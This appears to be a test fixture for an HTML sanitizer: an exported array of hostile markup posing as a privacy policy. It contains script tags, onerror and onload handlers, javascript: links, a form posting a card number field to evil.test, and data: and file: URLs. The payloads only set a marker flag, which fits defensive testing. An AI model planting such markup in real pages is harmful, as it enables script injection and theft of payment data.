// A policy document as a careless or hostile server might send it: a script, an event
// attribute, a "javascript:" link, a style sheet, a style that paints over the page's colours
// and loads a background from the web, one that loads a script, a form, an embedded picture and
// an embedded page posing as one, media, sources and legacy background attributes of the web, of
// embedded video and of schemes that are not, a medium that would start with sound, a drawing
// with a script, a style sheet and a script link in it, links the page must handle (one the
// document opens in a new tab, claiming a hold on this page, one to another site with a rel of
// its own), and pictures of another host, which a document may show like any page.
export const HOSTILE_POLICY = [
  '<p style="text-align: center; color: red !important; background: url(https://pictures.elsewhere.test/p.png)">Privacy notice</p>',
  '<p style="background: url(javascript:window.__ran=true); font-family: Binding Sans">Our fonts</p>',
  '<script>window.__ran = true;</script>',
  '<img src="x" onerror="window.__ran = true">',
  '<a href="javascript:window.__ran = true">Click</a>',
  '<style>body { display: none }</style>',
  '<form action="https://evil.test"><input name="card"></form>',
  '<a href="/terms-and-use">Terms of use</a>',
  '<a href="https://elsewhere.test/about" rel="nofollow">Elsewhere</a>',
  '<a href="/terms-and-condition" target="_blank" rel="opener">Our terms</a>',
  '<a href="mailto:help@savorly.test">Mail us</a>',
  '<a href="tel:+441130000000">Call us</a>',
  '<a href="data:text/html,hi">Data</a>',
  '<img src="https://pictures.elsewhere.test/seal.gif" alt="Our seal">',
  '<img src="data:image/svg+xml,%3Csvg%3E%3C/svg%3E" alt="Data seal">',
  '<img src="data:text/html,%3Cscript%3E%3C/script%3E" alt="Data page">',
  '<svg onload="window.__ran = true" width="20" height="20"><script>window.__ran = true;</script><style>p { display: none }</style><a href="javascript:window.__ran = true"><circle cx="10" cy="10" r="8"></circle></a></svg>',
  '<img src="https://cdn.savorly.co.uk/seal.png" srcset="https://pictures.elsewhere.test/seal-2x.gif 2x" alt="Seal">',
  '<video poster="https://pictures.elsewhere.test/v.png" autoplay controls><source src="https://pictures.elsewhere.test/v.mp4"><source src="data:video/mp4;base64,AAAA"></video>',
  '<table background="https://pictures.elsewhere.test/b.png"><tr><td background="file:///etc/b.png">Our tables</td></tr></table>',
].join('');
